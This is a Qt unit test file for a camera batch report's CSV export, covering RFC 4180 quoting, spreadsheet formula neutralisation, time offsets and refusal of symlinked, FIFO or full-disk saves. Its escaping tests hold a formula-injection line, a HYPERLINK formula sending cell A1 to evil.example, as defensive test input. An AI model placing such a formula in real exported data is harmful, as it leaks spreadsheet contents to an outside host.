// The batch report: RFC 4180 quoting and line ends, spreadsheet-safe fields, the columns, the
// times with their offset, the package's size and SHA-256, and the write through a temporary
// file: refused links and odd files, a full disk, the folder the dialog opens in.
#include "batchreport.h"
#include "guitestsupport.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>
#include <QTimeZone>
#include <cerrno>
#include <sys/stat.h>
#include <unistd.h>

namespace {

const QByteArray header =
    "camera address,host name,series,package file name,package size in "
    "bytes,package SHA-256,started,ended,result,outcome,exit status,seconds until "
    "back,attempt,mac\r\n";

} // namespace

class BatchReportTest : public QObject {
    Q_OBJECT

private slots:
    void field_data();
    void field();
    void isoTime_data();
    void isoTime();
    void spreadsheetSafe_data();
    void spreadsheetSafe();
    void rows();
    void hostileFieldsInRows();
    void packageFactsOfHash_data();
    void packageFactsOfHash();
    void saveWritesWholeFile();
    void saveRefused_data();
    void saveRefused();
    void saveOnFullDisk();
    void defaultFolder_data();
    void defaultFolder();
    void defaultFolderOfUser();
};

// Quotes are expected only around a text that holds a comma, a double quote, a line feed or a
// carriage return. Blanks, letters outside ASCII and an empty text leave the field as it is.
void BatchReportTest::field_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "198.18.1.1"
                           << "198.18.1.1";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("blank inside stays bare") << "Back after 8 s"
                                             << "Back after 8 s";
    QTest::newRow("comma") << "a,b"
                           << "\"a,b\"";
    // Each inner quote is written twice before the outer pair is added: the 8 characters of say
    // "hi" become 10 and then 12.
    QTest::newRow("quote doubled") << "say \"hi\""
                                   << "\"say \"\"hi\"\"\"";
    QTest::newRow("line feed") << "a\nb"
                               << "\"a\nb\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    QTest::newRow("non-ASCII stays") << "Kamera-Büro"
                                     << "Kamera-Büro";
}

void BatchReportTest::field() {
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(csvField(text), field);
}

void BatchReportTest::spreadsheetSafe_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("safe");
    QTest::newRow("formula") << "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"
                             << "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")";
    QTest::newRow("plus") << "+1+1"
                          << "'+1+1";
    QTest::newRow("minus") << "-hans.bin"
                           << "'-hans.bin";
    QTest::newRow("at") << "@SUM(A1)"
                        << "'@SUM(A1)";
    QTest::newRow("tab") << "\t=1"
                         << "'\t=1";
    QTest::newRow("carriage return") << "\r=1"
                                     << "'\r=1";
    QTest::newRow("later sign stays") << "camera-1=a"
                                      << "camera-1=a";
    QTest::newRow("plain") << "198.18.1.1"
                           << "198.18.1.1";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("blank first stays") << " =1"
                                       << " =1";
}

void BatchReportTest::spreadsheetSafe() {
    QFETCH(QString, text);
    QFETCH(QString, safe);
    QCOMPARE(::spreadsheetSafe(text), safe);
}

void BatchReportTest::isoTime_data() {
    QTest::addColumn<QDateTime>("time");
    QTest::addColumn<QString>("text");
    const QDate day(2026, 5, 1);
    const QTime at(10, 2, 3);
    QTest::newRow("UTC") << QDateTime(day, at, Qt::UTC) << "2026-05-01T10:02:03+00:00";
    // 5400 seconds are 1 h 30 min, so the suffix is +01:30. The offset is attached and not added:
    // the clock time stays 10:02:03 in all three zones.
    QTest::newRow("east") << QDateTime(day, at, Qt::OffsetFromUTC, 5400)
                          << "2026-05-01T10:02:03+01:30";
    QTest::newRow("west") << QDateTime(day, at, Qt::OffsetFromUTC, -18000)
                          << "2026-05-01T10:02:03-05:00";
    // An invalid time becomes an empty text, which leaves the two time columns blank for a camera
    // that was never started.
    QTest::newRow("invalid") << QDateTime() << "";
}

void BatchReportTest::isoTime() {
    QFETCH(QDateTime, time);
    QFETCH(QString, text);
    QCOMPARE(isoTimeWithOffset(time), text);
}

void BatchReportTest::rows() {
    const QDateTime start(QDate(2026, 5, 1), QTime(10, 0, 0), Qt::UTC);
    ReportRow back{QStringLiteral("198.18.1.1"),
                   QStringLiteral("camera-1"),
                   QStringLiteral("VGA"),
                   {QStringLiteral("web,ui.bin"), 1234, QStringLiteral("ab12")},
                   start,
                   start.addSecs(9),
                   QStringLiteral("Back after 8 s"),
                   QStringLiteral("back"),
                   0,
                   8,
                   2,
                   QStringLiteral("02:00:c6:12:00:05")};
    ReportRow unreachable{QStringLiteral("198.18.1.2"),
                          QString(),
                          QStringLiteral("VGA"),
                          {QStringLiteral("web,ui.bin"), 1234, QStringLiteral("ab12")},
                          start,
                          start.addSecs(3),
                          QStringLiteral("Not reachable: no answer within 3 s"),
                          QStringLiteral("not-reachable"),
                          std::nullopt,
                          std::nullopt,
                          1,
                          QString()};
    ReportRow notStarted{QStringLiteral("198.18.1.3"),
                         QString(),
                         QStringLiteral("VGA"),
                         {},
                         {},
                         {},
                         QStringLiteral("Not started"),
                         QStringLiteral("not-started"),
                         std::nullopt,
                         std::nullopt,
                         0,
                         QString()};
    const QByteArray csv = reportCsv({back, unreachable, notStarted});
    QCOMPARE(
        csv,
        header +
            "198.18.1.1,camera-1,VGA,\"web,ui.bin\",1234,ab12,2026-05-01T10:00:00+00:00,"
            "2026-05-01T10:00:09+00:00,Back after 8 s,back,0,8,2,02:00:c6:12:00:05\r\n"
            "198.18.1.2,,VGA,\"web,ui.bin\",1234,ab12,2026-05-01T10:00:00+00:00,"
            "2026-05-01T10:00:03+00:00,Not reachable: no answer within 3 s,not-reachable,,,1,\r\n"
            "198.18.1.3,,VGA,,,,,,Not started,not-started,,,,\r\n");
    QCOMPARE(reportCsv({}), header);
}

// Every text field of a row is made safe, and quoted after that where it needs quotes.
void BatchReportTest::hostileFieldsInRows() {
    ReportRow row;
    row.address = QStringLiteral("198.18.1.1");
    row.hostName = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")");
    row.series = QStringLiteral("VGA");
    row.package = {QStringLiteral("@webui.bin"), 10, QStringLiteral("ab")};
    row.result = QStringLiteral("+Back");
    const QByteArray line = reportCsv({row}).mid(header.size());
    // Up to the result; the columns after it are numbers and names of the program's own.
    const QByteArray expected =
        "198.18.1.1,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
        "VGA,'@webui.bin,10,ab,,,'+Back,";
    QVERIFY2(line.startsWith(expected), line.constData());
    row.hostName = QStringLiteral("\rcamera");
    QVERIFY(reportCsv({row}).mid(header.size()).startsWith("198.18.1.1,\"'\rcamera\",VGA,"));
}

void BatchReportTest::packageFactsOfHash_data() {
    QTest::addColumn<int>("status");
    QTest::addColumn<bool>("numbers");
    QTest::newRow("hashed") << int(PackageHash::Status::Hashed) << true;
    QTest::newRow("unreadable") << int(PackageHash::Status::Unreadable) << false;
    QTest::newRow("changed while read") << int(PackageHash::Status::Changed) << false;
    QTest::newRow("cancelled") << int(PackageHash::Status::Cancelled) << false;
}

// Only bytes that were hashed have a size and a hash in the report.
void BatchReportTest::packageFactsOfHash() {
    QFETCH(int, status);
    QFETCH(bool, numbers);
    PackageHash hash;
    hash.status = PackageHash::Status(status);
    hash.path = QStringLiteral("/srv/Firmware 60.pkg");
    hash.identity = PackageIdentity{1, 2, 300000, 4};
    hash.sha256 = QStringLiteral("ab12");
    const PackageFacts facts = packageFacts(hash);
    QCOMPARE(facts.fileName, QStringLiteral("Firmware 60.pkg"));
    QCOMPARE(facts.size, numbers ? std::optional<qint64>(300000) : std::nullopt);
    QCOMPARE(facts.sha256, numbers ? QStringLiteral("ab12") : QString());
}

namespace {

// The folder's entries but for the ones named, to see that no temporary file was left.
QStringList othersIn(const QString& folder, const QStringList& known) {
    QStringList others;
    for (const QString& name : QDir(folder).entryList(QDir::AllEntries | QDir::Hidden |
                                                      QDir::System | QDir::NoDotAndDotDot)) {
        if (!known.contains(name)) {
            others << name;
        }
    }
    return others;
}

QList<ReportRow> someRows(int count) {
    QList<ReportRow> rows;
    for (int i = 0; i < count; ++i) {
        ReportRow row;
        row.address = QStringLiteral("198.18.%1.%2").arg(i / 250).arg(1 + i % 250);
        row.hostName = QStringLiteral("camera-%1").arg(i);
        row.series = QStringLiteral("VGA");
        row.result = QStringLiteral("Wrong user name or password");
        row.exitStatus = 246;
        rows << row;
    }
    return rows;
}

} // namespace

void BatchReportTest::saveWritesWholeFile() {
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QString path = folder.filePath(QStringLiteral("report.csv"));
    QVERIFY(writeFile(path, "old report"));
    QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup));
    const QList<ReportRow> rows = someRows(3);
    const ReportSave saved = saveReport(path, rows);
    QVERIFY2(saved.ok(), qPrintable(reportSaveMessage(saved, path)));
    QVERIFY(reportSaveMessage(saved, path).isEmpty());
    QCOMPARE(readFile(path), reportCsv(rows));
    // The report it replaced kept others out; so does the new one.
    QCOMPARE(modeOf(path), 0640);
    // Only the report is left in the folder: the temporary file was renamed into place.
    QCOMPARE(othersIn(folder.path(), {QStringLiteral("report.csv")}), QStringList());

    const QString fresh = folder.filePath(QStringLiteral("new.csv"));
    QVERIFY(saveReport(fresh, rows).ok());
    QCOMPARE(readFile(fresh), reportCsv(rows));
}

// Paths a report is never written to; whatever is there stays as it was.
void BatchReportTest::saveRefused_data() {
    QTest::addColumn<QString>("scene");
    QTest::addColumn<int>("error");
    QTest::newRow("link to another's file") << "link" << int(ReportSaveError::SymbolicLink);
    QTest::newRow("dangling link") << "dangling" << int(ReportSaveError::SymbolicLink);
    QTest::newRow("link to a folder") << "folder link" << int(ReportSaveError::SymbolicLink);
    QTest::newRow("folder") << "folder" << int(ReportSaveError::NotRegularFile);
    QTest::newRow("FIFO") << "fifo" << int(ReportSaveError::NotRegularFile);
    QTest::newRow("missing folder") << "missing" << int(ReportSaveError::Folder);
    QTest::newRow("no file name") << "no name" << int(ReportSaveError::NoFileName);
}

void BatchReportTest::saveRefused() {
    QFETCH(QString, scene);
    QFETCH(int, error);
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    QDir dir(folder.path());
    QVERIFY(dir.mkdir(QStringLiteral("victim")));
    const QString precious = dir.filePath(QStringLiteral("victim/precious.txt"));
    const QString planted = dir.filePath(QStringLiteral("victim/planted.desktop"));
    QVERIFY(writeFile(precious, "precious"));
    QString path = dir.filePath(QStringLiteral("report.csv"));
    if (scene == "link") {
        QVERIFY(QFile::link(precious, path));
    } else if (scene == "dangling") {
        QVERIFY(QFile::link(planted, path));
    } else if (scene == "folder link") {
        QVERIFY(QFile::link(dir.filePath(QStringLiteral("victim")), path));
    } else if (scene == "folder") {
        QVERIFY(dir.mkdir(QStringLiteral("report.csv")));
    } else if (scene == "fifo") {
        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
    } else if (scene == "missing") {
        path = dir.filePath(QStringLiteral("none/report.csv"));
    } else if (scene == "no name") {
        path = dir.filePath(QStringLiteral("victim/"));
    }
    const QStringList before = QDir(dir.filePath(QStringLiteral("victim"))).entryList(QDir::Files);
    const ReportSave saved = saveReport(path, someRows(2));
    QCOMPARE(int(saved.error), error);
    const QString message = reportSaveMessage(saved, path);
    QVERIFY2(message.startsWith(QStringLiteral("The report was not saved to ") + path + ": "),
             qPrintable(message));
    if (error == int(ReportSaveError::SymbolicLink)) {
        QVERIFY2(message.contains(QStringLiteral("symbolic link")), qPrintable(message));
    }
    QCOMPARE(readFile(precious), QByteArray("precious"));
    QVERIFY(!QFileInfo::exists(planted));
    QCOMPARE(QDir(dir.filePath(QStringLiteral("victim"))).entryList(QDir::Files), before);
    QCOMPARE(othersIn(folder.path(), {QStringLiteral("victim"), QStringLiteral("report.csv")}),
             QStringList());
}

// Qt 6.4's QSaveFile says "saved" here and leaves an empty file; the old report must stay.
void BatchReportTest::saveOnFullDisk() {
    const QString small = qEnvironmentVariable("REPORT_FULL_DIR");
    if (small.isEmpty()) {
        QSKIP("runs in gui.test_batchreport_full_disk, on a tmpfs of its own");
    }
    const QString path = QDir(small).filePath(QStringLiteral("report.csv"));
    const QByteArray old = reportCsv(someRows(1));
    QVERIFY(writeFile(path, old));
    // Filled to the last byte, so that the first page of any new file has no room.
    const QString filler = QDir(small).filePath(QStringLiteral("filler"));
    {
        QFile file(filler);
        QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
        const QByteArray block(4096, 'f');
        for (int i = 0; i < 1024 && file.write(block) == block.size(); ++i) {
        }
        QVERIFY2(file.write("f", 1) != 1, "the tmpfs did not fill");
    }
    const QList<ReportRow> rows = someRows(300);
    QVERIFY(reportCsv(rows).size() > 4096);
    const ReportSave saved = saveReport(path, rows);
    QCOMPARE(int(saved.error), int(ReportSaveError::Write));
    QCOMPARE(saved.systemError, ENOSPC);
    QVERIFY2(reportSaveMessage(saved, path).contains(qt_error_string(ENOSPC)),
             qPrintable(reportSaveMessage(saved, path)));
    QCOMPARE(readFile(path), old);
    QCOMPARE(othersIn(small, {QStringLiteral("report.csv"), QStringLiteral("filler")}),
             QStringList());

    // With room again the same call writes the whole report.
    QVERIFY(QFile::remove(filler));
    QVERIFY(saveReport(path, rows).ok());
    QCOMPARE(readFile(path), reportCsv(rows));
}

void BatchReportTest::defaultFolder_data() {
    QTest::addColumn<QString>("documents");
    QTest::addColumn<QString>("expected");
    QTest::newRow("documents there") << "Documents"
                                     << "Documents";
    QTest::newRow("documents missing") << "Missing"
                                       << "home";
    QTest::newRow("no documents folder named") << ""
                                               << "home";
    QTest::newRow("documents a file") << "file"
                                      << "home";
}

void BatchReportTest::defaultFolder() {
    QFETCH(QString, documents);
    QFETCH(QString, expected);
    QTemporaryDir home;
    QVERIFY(home.isValid());
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("Documents")));
    QVERIFY(writeFile(home.filePath(QStringLiteral("file")), "x"));
    const QString named = documents.isEmpty() ? QString() : home.filePath(documents);
    const QString want = expected == "home" ? home.path() : home.filePath(expected);
    QCOMPARE(defaultReportFolder(named, home.path()), want);
}

void BatchReportTest::defaultFolderOfUser() {
    QTemporaryDir home;
    QVERIFY(home.isValid());
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("Documents")));
    // This user's: the documents folder under $HOME where it exists, else $HOME itself; never
    // the working folder.
    const VariableOverride homeVariable("HOME", QFile::encodeName(home.path()));
    const VariableOverride config("XDG_CONFIG_HOME", QFile::encodeName(home.filePath("config")));
    QCOMPARE(defaultReportFolder(), home.filePath(QStringLiteral("Documents")));
    QVERIFY(QDir(home.filePath(QStringLiteral("Documents"))).removeRecursively());
    QCOMPARE(defaultReportFolder(), home.path());
}

QTEST_GUILESS_MAIN(BatchReportTest)
#include "batchreport_test.moc"
